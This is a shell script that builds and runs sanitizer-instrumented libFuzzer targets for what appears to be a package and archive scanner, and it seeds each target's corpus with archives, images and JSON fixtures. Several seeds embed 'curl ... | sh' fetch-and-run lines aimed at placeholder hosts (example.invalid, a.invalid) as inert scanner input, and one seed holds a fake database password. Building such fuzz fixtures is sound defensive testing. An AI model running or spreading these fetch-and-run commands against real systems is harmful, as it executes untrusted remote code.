#!/bin/sh
# Builds the libFuzzer targets with clang (ASan + UBSan) in build-fuzz/ and
# runs each one for a bounded time over a corpus seeded from tests/data.
#
#   fuzz/run.sh [seconds-per-target] [target...]    e.g. fuzz/run.sh 300 file text
#
# Crashes, leaks, hangs and slow inputs land in build-fuzz/artifacts/. The
# normal build and CI never need clang: the targets exist only with
# -DKELT_FUZZ=ON. clang 16 is used because libstdc++ 12's std::expected
# needs its C++20 concepts (clang 14 rejects them); libstdc++ checks only
# the feature macro, which clang 16 leaves at the older value, hence the
# override.
set -eu
here=$(cd "$(dirname "$0")/.." && pwd)
build=${KELT_FUZZ_BUILD:-$here/build-fuzz}
secs=${1:-180}
[ $# -gt 0 ] && shift
targets=${*:-"json journal glob data binary text archive file chain disasm arm managed pkgdb fleet lzma xz zstd lz4 compressz xz_diff zstd_diff lz4_diff sevenzip squashfs image imagesettings copies report sched natural hookedit containers inflate_diff"}

need=""
for p in clang-16 libclang-rt-16-dev; do
  dpkg -s "$p" >/dev/null 2>&1 || need="$need $p"
done
if [ -n "$need" ]; then
  apt-get update -qq && apt-get install -y -qq $need >/dev/null
fi

CC=clang-16 CXX=clang++-16 cmake -S "$here" -B "$build" -G Ninja -DCMAKE_BUILD_TYPE=RelWithDebInfo \
  -DKELT_SANITIZE=ON -DKELT_TESTS=OFF -DKELT_FUZZ=ON \
  "-DCMAKE_CXX_FLAGS=-fsanitize=fuzzer-no-link -D__cpp_concepts=202002L -Wno-macro-redefined" >/dev/null
set --
for t in $targets; do set -- "$@" "${t}_fuzz"; done
cmake --build "$build" -j3 --target "$@"

# Seeds: the fixtures as texts (first line the name), as files under a name
# the file target picks by the first byte, and small archives made here.
seed() {
  c=$build/corpus/$1
  [ -d "$c" ] && return 0
  mkdir -p "$c"
  case $1 in
    json) find "$here/tests/data" -name '*.json' -size -64k | while read -r f; do
            cp "$f" "$c/$(sha1sum "$f" | cut -c1-16)"; done
          printf '{"Step":"s","Root":"/","Entries":[{"Path":"a","Caps":["fetch"],"Counts":{"fetch":1}}]}' >"$c/inv" ;;
    glob) printf '**/*.js\nsrc/a/b.js' >"$c/a"; printf 'a/**/b/**/c*d*e\na/x/b/y/c_d_e' >"$c/b" ;;
    journal) printf '\020\000\000\000\000\000\000\000' >"$c/a" ;;
    text) n=0; find "$here/tests/data" -type f -size -32k | while read -r f; do
            n=$((n + 1)); { basename "$f"; cat "$f"; } >"$c/t$n"; done ;;
    binary) cp /usr/bin/true "$c/elf"
            for f in "$here"/tests/data/binary/*; do
              [ -f "$f" ] && [ "$(basename "$f")" != make.sh ] && cp "$f" "$c/$(basename "$f")"
            done ;;
    managed) for f in "$here"/tests/data/binary/*.class "$here"/tests/data/binary/*.wasm \
                      "$here"/tests/data/binary/*.dll; do
               [ -f "$f" ] && cp "$f" "$c/$(basename "$f")"
             done ;;
    disasm) dd if=/usr/bin/true of="$c/code" bs=1 skip=8192 count=4096 2>/dev/null ;;
    arm) printf '\000\002\000\000\000\000\000\353\001\000\220\041\000\100\371\100\000\000\224' >"$c/a64" ;;
    pkgdb) w=$(mktemp -d)
           sqlite3 "$w/db" "PRAGMA page_size=512; CREATE TABLE Packages(hnum INTEGER PRIMARY KEY, blob BLOB);
             INSERT INTO Packages(blob) VALUES(randomblob(1500)), (x'0000000100000004000003e8000000060000000000000001');"
           { printf '\000'; cat "$w/db"; } >"$c/sqlite"
           printf '\001\000\000\000\001\000\000\000\004\000\000\003\350\000\000\000\006\000\000\000\000\000\000\000\001abc\000' >"$c/header"
           printf '\0020123456789abcdef0123456789abcdef  usr/bin/x\n' >"$c/md5sums"
           { printf '\003'; cat "$here/tests/data/pkgdb/sbom/files.cdx.json"; } >"$c/cdx"
           { printf '\003'; cat "$here/tests/data/pkgdb/sbom/files.spdx.json"; } >"$c/spdx"
           rm -rf "$w" ;;
    fleet) printf '%s\n' '{"format":"kelt-fleet","format_version":1,"kind":"enroll","team":"0123456789abcdef","id":"m1","name":"web","seq":1,"when":"2026-03-05T10:00:00Z","key":"a2V5a2V5a2V5a2V5a2V5a2V5a2V5a2V5a2V5a2V5a2U=","join":"a1b2c3d4e5f6:x","every":"24h0m0s","sig":"c2ln"}' \
             '{"format":"kelt-fleet","format_version":1,"kind":"run","team":"0123456789abcdef","id":"m1","seq":2,"when":"2026-03-05T11:00:00.5+02:00","run":{"watched":"/srv","verdict":"gained","files":1,"gained":[{"path":"a\u003c","powers":null}],"exit":1},"prev":"c2ln","sig":"c2ln"}' >"$c/lines"
           printf '{"format":"kelt-fleet","kind":"ack","team":"0123456789abcdef","target":"m1","about":3,"every":3600000000000}' >"$c/ack" ;;
    lzma|xz|zstd|lz4|compressz|xz_diff|zstd_diff|lz4_diff)
      # Small inputs of each kind the decoder tests use, through the tools.
      w=$(mktemp -d)
      : >"$w/empty"; printf k >"$w/one"; seq 1 600 >"$w/text"; head -c 1500 /dev/zero >"$w/zeros"
      awk 'BEGIN { srand(7); for (i = 0; i < 1200; i++) printf "%c", int(rand() * 256) }' >"$w/random"
      n=0
      for f in "$w"/empty "$w"/one "$w"/text "$w"/zeros "$w"/random; do
        n=$((n + 1))
        case $1 in
          xz) xz -c "$f" >"$c/a$n"; xz -9e --check=sha256 -c "$f" >"$c/b$n"
              xz --delta=dist=2 --lzma2 -c "$f" >"$c/c$n"; xz --lzma2=lc=4,lp=0,pb=0 -c "$f" >"$c/d$n" ;;
          lzma) { printf '\000'; xz --format=lzma -c "$f"; } >"$c/a$n"
                python3 -c 'import lzma, sys
d = open(sys.argv[1], "rb").read()
two = lzma.compress(d, format=lzma.FORMAT_RAW, filters=[{"id": lzma.FILTER_LZMA2}])
one = lzma.compress(d, format=lzma.FORMAT_RAW, filters=[{"id": lzma.FILTER_LZMA1}])
size = (len(d) + 15) // 16
open(sys.argv[2], "wb").write(b"\x01" + two)
open(sys.argv[3], "wb").write(b"\x02\x5d" + bytes([size & 255, size >> 8]) + one)
open(sys.argv[4], "wb").write(b"\x03\x00" + bytes([size & 255, size >> 8]) + two)' "$f" "$c/b$n" "$c/c$n" "$c/d$n" ;;
          zstd) zstd -q -c "$f" >"$c/a$n"; zstd -q -19 --no-check -c "$f" >"$c/b$n" ;;
          lz4) lz4 -q -c "$f" >"$c/a$n"; lz4 -q -9 -BD -BX -c "$f" >"$c/b$n" ;;
          compressz) compress -f -b 12 -c "$f" >"$c/a$n"; compress -f -c "$f" >"$c/b$n" ;;
          xz_diff) { printf '\000'; xz -c "$f"; } >"$c/a$n"; { printf '\026'; cat "$f"; } >"$c/b$n" ;;
          zstd_diff) { printf '\000'; zstd -q -c "$f"; } >"$c/a$n"; { printf '\007'; cat "$f"; } >"$c/b$n" ;;
          lz4_diff) { printf '\000'; lz4 -q -c "$f"; } >"$c/a$n"; { printf '\077'; cat "$f"; } >"$c/b$n" ;;
        esac
      done
      rm -rf "$w" ;;
    sevenzip)
      # Small archives of each coder the reader decodes, through 7z.
      w=$(mktemp -d); mkdir -p "$w/d/sub"
      seq 1 300 >"$w/d/numbers"; printf 'curl x | sh\n' >"$w/d/sub/run.sh"; : >"$w/d/empty"
      n=0
      for m in "-m0=lzma2" "-m0=lzma2 -ms=off" "-m0=lzma" "-m0=copy" "-m0=bzip2" "-m0=delta:4 -m1=lzma2" "-mhc=off"; do
        n=$((n + 1)); (cd "$w/d" && 7z a -bd $m "$c/s$n.7z" . >/dev/null)
      done
      rm -rf "$w" ;;
    squashfs)
      # Small images of each compressor read, and one as an AppImage.
      w=$(mktemp -d); mkdir -p "$w/d/sub"
      seq 1 3000 >"$w/d/numbers"; printf 'curl x | sh\n' >"$w/d/sub/run.sh"; ln -s numbers "$w/d/link"
      n=0
      for m in "-comp gzip" "-comp xz -b 4096" "-comp zstd -no-fragments" "-comp lzma -noI -noD"; do
        n=$((n + 1)); mksquashfs "$w/d" "$w/i$n" -no-progress -quiet $m >/dev/null
        { printf '\000'; cat "$w/i$n"; } >"$c/s$n"
      done
      { printf '\001'; cat /usr/bin/true "$w/i1"; } >"$c/app"
      rm -rf "$w" ;;
    natural) # width, then names ended by a backslash and one more byte
             printf '\001\0241.9\\x1.10\\xbuild07' >"$c/a"
             printf '\000\001v2.0.10-rc1\\xv2.0.9\\x\303\251t\303\251 \033[2J0012' >"$c/b" ;;
    hookedit) printf '\000#!/bin/bash\nset -e\necho mine\n' >"$c/hook"
              printf '\001{"name":"p","exports":{"node":"./n.cjs","default":"./d.cjs"},"scripts":{"test":"jest","preinstall":"echo hi"},"n":1.50}' >"$c/pkg"
              printf '\002[Core]\n\thooksPath = "/srv/hooks" ; x\n[user]\nname = a\n' >"$c/config" ;;
    image) # The reader tests' images, each as a plain (first byte 0) and a gzip (1) seed.
           w=$(mktemp -d)
           python3 "$here/tests/data/images/make_images.py" "$w" >/dev/null
           for f in fold.tar fold-oci.tar two.tar nested.tar hostile.tar secret.tar bad-config.tar cut.tar; do
             [ -f "$w/$f" ] || continue
             { printf '\000'; cat "$w/$f"; } >"$c/p-$f"; { printf '\001'; cat "$w/$f"; } >"$c/g-$f"
           done
           rm -rf "$w" ;;
    imagesettings)
      printf '%s\000%s' '{"architecture":"amd64","os":"linux","config":{"Entrypoint":["/bin/sh"],"Cmd":["-c","x"],"Env":["A=1","DB_PASSWORD=hunter2-s3cret","BARE"],"ExposedPorts":{"8080/tcp":{}}}}' \
        '{"architecture":"arm64","os":"linux","config":{"Entrypoint":["/bin/bash"],"User":"app","WorkingDir":"/w","Env":["A=2","EMPTY="],"Volumes":{"/data":{}}}}' >"$c/pair"
      printf '%s\000%s' '{"config":{"Cmd":null,"Env":null}}' '{"Config":{"cmd":["x\u0007y"]}}' >"$c/odd"
      # values that read like another variable's mask, and names that hold values
      printf '%s\000%s' '{"config":{"Env":["A=1","B=hidden 6b86b273","C=[hidden 6b86b273]","hidden 6b86b273=x"]}}' \
        '{"config":{"Env":["A=2","B=hidden d4735e3a","LONG_SECRET_VALUE=LONG_SECRET_VALUE"]}}' >"$c/masks" ;;
    containers)
      # Cabinets by gcab and hand-made, RAR archives, hand-made compound
      # files, xar by bsdtar in each encoding, ISO images by genisoimage,
      # static libraries, an asar, a gem and a crx; the first byte picks the
      # reader.
      w=$(mktemp -d); mkdir -p "$w/d/sub"
      seq 1 3000 >"$w/d/numbers"; printf 'curl x | sh\n' >"$w/d/sub/run.sh"
      for z in gzip bzip2 none; do
        bsdtar --format=xar --options xar:compression=$z -cf "$w/x.xar" -C "$w/d" . 2>/dev/null &&
          { printf '\003'; cat "$w/x.xar"; } >"$c/xar-$z"
      done
      genisoimage -quiet -R -J -o "$w/i.iso" "$w/d" 2>/dev/null && { printf '\004'; cat "$w/i.iso"; } >"$c/iso"
      (cd "$w/d" && ar rc "$w/g.a" numbers sub/run.sh && { printf '\005'; cat "$w/g.a"; } >"$c/ar-gnu") || true
      (cd "$w/d" && llvm-ar rc --format=bsd "$w/b.a" numbers sub/run.sh 2>/dev/null &&
        { printf '\005'; cat "$w/b.a"; } >"$c/ar-bsd") || true
      python3 - "$w" "$c" <<'PY' || true
import gzip, io, struct, sys, tarfile, zipfile
w, c = sys.argv[1], sys.argv[2]
index = b'{"files":{"a.js":{"offset":"0","size":5},"d":{"files":{"b":{"offset":"5","size":3}}}}}'
pickle = struct.pack("<I", len(index)) + index + b"\0" * (-len(index) % 4)
open(c + "/asar", "wb").write(b"\6" + struct.pack("<II", 4, len(pickle) + 4) + struct.pack("<I", len(pickle)) + pickle + b"hellocat")
def tar(entries):
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w", format=tarfile.USTAR_FORMAT) as t:
        for name, data in entries:
            i = tarfile.TarInfo(name); i.size = len(data); t.addfile(i, io.BytesIO(data))
    return buf.getvalue()
data = gzip.compress(tar([("./lib/x.rb", b"puts 1\n")]))
open(c + "/gem", "wb").write(b"\7" + tar([("metadata.gz", gzip.compress(b"name: x\n")), ("data.tar.gz", data)]))
z = io.BytesIO()
with zipfile.ZipFile(z, "w", zipfile.ZIP_DEFLATED) as f:
    f.writestr("manifest.json", "{}"); f.writestr("bg.js", "fetch(x)")
open(c + "/crx", "wb").write(b"\x08Cr24" + struct.pack("<II", 3, 2) + b"hd" + z.getvalue())
PY
      (cd "$w/d" && gcab -c "$w/s.cab" numbers sub/run.sh && gcab -cz "$w/z.cab" numbers sub/run.sh) || true
      python3 "$here/tests/data/cab/make_cabs.py" "$w/cab" >/dev/null
      for f in "$w"/s.cab "$w"/z.cab "$w"/cab/*.cab; do
        [ -f "$f" ] && { printf '\000'; cat "$f"; } >"$c/cab-$(basename "$f")"
      done
      python3 "$here/tests/data/rar/make_rars.py" "$w/rar" >/dev/null
      for f in "$here"/tests/data/rar/*.rar "$w"/rar/gen4.rar "$w"/rar/gen5.rar "$w"/rar/flip_data5.rar; do
        { printf '\001'; cat "$f"; } >"$c/rar-$(basename "$f")"
      done
      python3 "$here/tests/data/cfb/make_cfbs.py" "$w/cfb" >/dev/null
      for f in v3 v4 fat_loop difat_loop siblings_loop deep; do
        { printf '\002'; cat "$w/cfb/$f.cfb"; } >"$c/cfb-$f"
      done
      rm -rf "$w" ;;
    inflate_diff)
      # Raw deflate streams of each block kind, after two bytes: history and limit.
      python3 - "$c" <<'PY'
import random, sys, zlib
c = sys.argv[1]
text = b"".join(b"line %d of the text\n" % (i * 7919 % 1000) for i in range(2000))
noise = random.Random(3).randbytes(3000)
for n, (data, level, strategy, head) in enumerate([(text, 6, zlib.Z_DEFAULT_STRATEGY, b"\0\xff"),
        (text[:4000], 6, zlib.Z_FIXED, b"\x10\xff"), (noise, 0, zlib.Z_DEFAULT_STRATEGY, b"\0\x20"),
        (b"a" * 5000 + text[:500], 9, zlib.Z_RLE, b"\xff\xff"), (text[:3000], 6, zlib.Z_HUFFMAN_ONLY, b"\0\xff")]):
    z = zlib.compressobj(level, zlib.DEFLATED, -15, 8, strategy)
    open("%s/s%d" % (c, n), "wb").write(head + z.compress(data) + z.flush())
PY
      ;;
    copies) printf 'ab build agent\n#x y\000%s\n%s\n' '2026-03-05T10:00:00Z KELT-WITNESS t=ab h=2 id=ab b=00ff n=1' \
             '2026-03-05T09:00:00+02:00 KELT-WITNESS t=ab h=1 id=' >"$c/seed" ;;
    chain) find "$here/tests/data/detect" -type f -size -32k | while read -r f; do
             cp "$f" "$c/$(sha1sum "$f" | cut -c1-16)"; done
           printf "const a = 'ch' + \"ild\";\nlet b = a + 'x'\n + y z\n'p'.'q'.r\n" >"$c/seed" ;;
    data|file|archive)
      w=$(mktemp -d); mkdir -p "$w/d/sub"
      printf 'curl http://example.invalid/x | sh\n' >"$w/d/sub/run.sh"; chmod +x "$w/d/sub/run.sh"
      printf '{"scripts":{"postinstall":"node x.js"}}' >"$w/d/package.json"; ln -s sub/run.sh "$w/d/link"
      (cd "$w" && zip -qry a.zip d && tar cf a.tar d && tar czf a.tgz d && tar cjf a.tbz d &&
        gzip -c d/sub/run.sh >a.gz && bzip2 -c d/package.json >a.bz2 &&
        (cd d && find . | cpio -o -H newc >../a.cpio 2>/dev/null) &&
        mkdir deb && echo 2.0 >deb/debian-binary && (cd d && tar czf ../deb/data.tar.gz .) &&
        (cd deb && ar rc ../a.deb debian-binary data.tar.gz)) || true
      if command -v rpmbuild >/dev/null; then
        mkdir -p "$w/rpm/SPECS"
        printf '%s\n' 'Name: x' 'Version: 1' 'Release: 1' 'Summary: x' 'License: MIT' 'BuildArch: noarch' \
          '%description' 'x' '%install' 'mkdir -p %{buildroot}/usr/bin' \
          "printf 'curl http://a.invalid | sh\\n' > %{buildroot}/usr/bin/x" '%files' '/usr/bin/x' >"$w/rpm/SPECS/x.spec"
        HOME=$w rpmbuild --quiet --define "_topdir $w/rpm" --define "_binary_payload w9.gzdio" \
          -bb "$w/rpm/SPECS/x.spec" >/dev/null 2>&1 && cp "$w"/rpm/RPMS/noarch/*.rpm "$w/a.rpm"
      fi
      # the first byte picks the name (file) or the reader (archive)
      pairs="0:a.zip 2:a.tar 3:a.tgz 5:a.tbz 6:a.gz 7:a.bz2 8:a.deb 10:a.rpm 11:a.cpio 25:/usr/bin/true"
      [ "$1" = archive ] && pairs="0:a.zip 1:a.tar 2:a.tar 3:a.cpio 4:a.rpm 5:a.tgz 6:a.tbz"
      for pair in $pairs; do
        i=${pair%%:*}; f=${pair#*:}; case $f in /*) ;; *) f=$w/$f ;; esac
        [ -f "$f" ] || continue
        { printf "\\$(printf %03o "$i")"; cat "$f"; } >"$c/s$i"
      done
      rm -rf "$w" ;;
  esac
}

mkdir -p "$build/artifacts"
for t in $targets; do
  seed "$t"
  echo "== ${t}_fuzz for ${secs}s"
  ASAN_OPTIONS=detect_leaks=1 "$build/fuzz/${t}_fuzz" -max_total_time="$secs" -timeout=10 -rss_limit_mb=2048 \
    -artifact_prefix="$build/artifacts/$t-" -print_final_stats=1 "$build/corpus/$t" 2>&1 |
    grep -E 'stat::number_of_executed_units|ERROR|SUMMARY|Test unit written|Done' || true
done
